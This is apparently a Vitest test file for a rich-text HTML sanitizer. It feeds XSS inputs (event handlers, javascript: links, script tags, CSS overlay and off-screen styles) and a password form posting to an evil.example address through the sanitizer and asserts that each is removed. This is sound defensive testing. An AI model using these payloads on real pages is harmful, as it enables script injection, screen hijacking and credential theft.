// @vitest-environment jsdom
// DOMPurify needs a faithful DOM; the unit tests' default DOM is not one.
import { describe, expect, it } from 'vitest';
import { richTextLink, sanitizeRichText } from './richText';

/**
 * Reads sanitized HTML back into a detached element, so the checks below go by the elements and
 * attributes a DOM builds from it, not by how the string happens to be written.
 */
function parse(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = html;
  return box;
}

describe('sanitizeRichText', () => {
  it('keeps text and pictures, drops handlers, script addresses, scripts, frames and style sheets', () => {
    const out = parse(
      sanitizeRichText(
        '<p onclick="alert(1)">鞋面透气</p>' +
          '<img src="/a.png" onerror="alert(2)">' +
          '<a href="javascript:alert(3)">链接</a>' +
          '<script>alert(4)</script><iframe src="https://x"></iframe>' +
          '<svg><script>alert(5)</script></svg>' +
          '<style>body{display:none}</style>' +
          '<p>尾段</p>',
      ),
    );
    // The first and last paragraphs stand on either side of the removed elements, so finding both
    // shows that dropping a script, frame or style sheet does not take its neighbours along.
    expect(out.textContent).toContain('鞋面透气');
    expect(out.textContent).toContain('尾段');
    expect(out.querySelectorAll('script, iframe, style')).toHaveLength(0);
    // Collects the attribute names of every element left, so a handler fails the check wherever it
    // sits, not just on the paragraph and the picture that had one in the input.
    const attrs = [...out.querySelectorAll('*')].flatMap((e) => [...e.attributes].map((a) => a.name));
    expect(attrs.filter((n) => n.startsWith('on'))).toEqual([]);
    // The link may stay without its href or go altogether; both become an empty text here and
    // pass.
    expect(out.querySelector('a')?.getAttribute('href') ?? '').not.toMatch(/javascript:/i);
    expect(out.querySelector('img')?.getAttribute('src')).toBe('/a.png');
  });

  // The fitted style is written after the inline style filter has run and replaces whatever is
  // left. The first picture therefore loses its 3000px, and the second gets the style though it
  // had none. The upper-case tag matches too, because HTML parsing lower-cases tag names.
  it('fits every picture to the width, whatever its own style and letter case', () => {
    const out = parse(sanitizeRichText('<IMG SRC="/b.png" style="width:3000px"><img src="/c.png">'));
    expect([...out.querySelectorAll('img')].map((i) => i.getAttribute('style'))).toEqual([
      'max-width:100%;height:auto',
      'max-width:100%;height:auto',
    ]);
  });

  // Anything but a non-empty string is answered before DOMPurify is called, so the number 5 gives
  // an empty text and not "5".
  it.each([
    ['no text', undefined],
    ['an empty text', ''],
    ['a number', 5],
  ])('gives an empty text for %s', (_n, input) => {
    expect(sanitizeRichText(input)).toBe('');
  });
});

describe('inline style in rich text', () => {
  // Answers null when the attribute is gone and a string when something stayed, so the table can
  // tell a removed style from an empty one. The element itself has to survive sanitizing, or the
  // lookup throws.
  const styleOf = (style: string, tag = 'div') =>
    parse(sanitizeRichText(`<${tag} style="${style}">段落</${tag}>`))
      .querySelector(tag)!
      .getAttribute('style');

  it.each([
    // Positioning, layering and moving out of the text's box: dropped, the attribute with them.
    ['a fixed cover', 'position:fixed;inset:0;z-index:9999', null],
    ['an absolute cover', 'position: absolute; top: 0; left: 0; right: 0; bottom: 0', null],
    ['a sticky bar', 'position:sticky;top:0', null],
    ['a transform', 'transform:translate(-100px,-500px) scale(20)', null],
    ['a layer', 'z-index:2147483647', null],
    ['negative margins', 'margin:-400px 0 0 -20px', null],
    ['a negative side margin', 'margin-top:-9999px', null],
    ['a negative indent', 'text-indent:-9999px', null],
    ['a script expression', 'width:expression(alert(1))', null],
    ['a picture as background', 'background:url(https://evil.example/t.gif)', null],
    ['a picture address in a colour', 'background-color:url(https://evil.example/t.gif)', null],
    ['an escaped property name', 'posit\\ion:fixed', null],
    ['a width wider than the box', 'width:3000px', null],
    ['a viewport width', 'width:100vw', null],
    ['a variable', 'color:var(--x)', null],
    ['an important flag', 'color:red !important', null],
    ['a float', 'float:left', null],
    ['a comment hiding a cover', 'color:red/*;position:fixed*/', null],
    // What dresses text and spacing stays.
    ['named and hex colours', 'color:Red;background-color:#FFF0F0', 'color:red;background-color:#fff0f0'],
    [
      'function colours',
      'color:rgb(10, 20, 30);background-color:rgba(0,0,0,.5)',
      'color:rgb(10, 20, 30);background-color:rgba(0,0,0,.5)',
    ],
    [
      'text dress',
      'font-size:16px;font-weight:bold;font-style:italic;text-decoration:underline',
      'font-size:16px;font-weight:bold;font-style:italic;text-decoration:underline',
    ],
    [
      'alignment, indent and line height',
      'text-align:center;text-indent:2em;line-height:1.8',
      'text-align:center;text-indent:2em;line-height:1.8',
    ],
    ['spacing', 'margin:0 auto 12px;padding:4px 8px', 'margin:0 auto 12px;padding:4px 8px'],
    ['widths inside the box', 'width:50%;max-width:600px', 'width:50%;max-width:600px'],
    [
      'the allowed part of a mix',
      'color:#333;position:fixed;top:0;font-size:14px;transform:scale(3)',
      'color:#333;font-size:14px',
    ],
  ])('%s', (_name, style, kept) => {
    // The comparison is exact, so it also fixes the order, the lower-casing and the joining: of
    // the five declarations in the mixed row, color and font-size stay, joined by one ";".
    expect(styleOf(style)).toBe(kept);
  });

  it("drops classes, which would take the app's own overlay rules, and keeps the text", () => {
    const out = parse(sanitizeRichText('<div class="van-overlay top-bar" id="intro">盖住</div>'));
    expect(out.querySelector('div')!.hasAttribute('class')).toBe(false);
    // Only class is forbidden by name, so the id on the same element stays.
    expect(out.querySelector('div')!.id).toBe('intro');
    expect(out.textContent).toBe('盖住');
  });

  // Drawings are not HTML elements, but the filter selects by the style attribute and so reaches
  // them as well. Of the three declarations, only color has a rule.
  it('filters style on drawings too', () => {
    const out = parse(sanitizeRichText('<svg style="position:fixed;inset:0;color:red"><rect width="1" height="1"></rect></svg>'));
    expect(out.querySelector('svg')?.getAttribute('style') ?? null).toBe('color:red');
  });
});

describe('forms and links in rich text', () => {
  it('drops forms and every control, keeping the text around them', () => {
    const out = parse(
      sanitizeRichText(
        '<p>前</p><form action="https://evil.example/steal" method="post"><input name="pw" type="password">' +
          '<textarea>t</textarea><select><option>o</option></select><button formaction="https://evil.example">领取</button></form>' +
          '<input type="image" src="x"><p>后</p>',
      ),
    );
    // With the form and the button gone, their action and formaction addresses have no element
    // left to sit on.
    expect(out.querySelectorAll('form, input, button, textarea, select, option')).toHaveLength(0);
    // Just the text outside the form is checked; nothing is fixed here about words inside it, such
    // as the button's label.
    expect(out.textContent).toContain('前');
    expect(out.textContent).toContain('后');
  });

  // The two answers are separate: link tells the caller to cancel the tap, url what to open. A
  // relative or tel: link gives true with null, so the tap is cancelled and no address is handed
  // over.
  it.each([
    ['an https link', '<a href="https://shop.example/x"><b>看看</b></a>', { link: true, url: 'https://shop.example/x' }],
    ['an http link', '<a href="http://shop.example/y">看看</a>', { link: true, url: 'http://shop.example/y' }],
    ['a relative link', '<a href="/pages/x">看看</a>', { link: true, url: null }],
    ['a link of another scheme', '<a href="tel:10086">看看</a>', { link: true, url: null }],
    ['text outside links', '<p><b>看看</b></p>', { link: false, url: null }],
  ])('a tap on %s', (_n, html, want) => {
    const box = parse(sanitizeRichText(html));
    // Where a b element exists the tap lands on it, so in the first row the link is found by
    // climbing to its parent. The other link rows tap the link itself, which closest also matches.
    expect(richTextLink(box.querySelector('b') ?? box.querySelector('a'))).toEqual(want);
  });
});
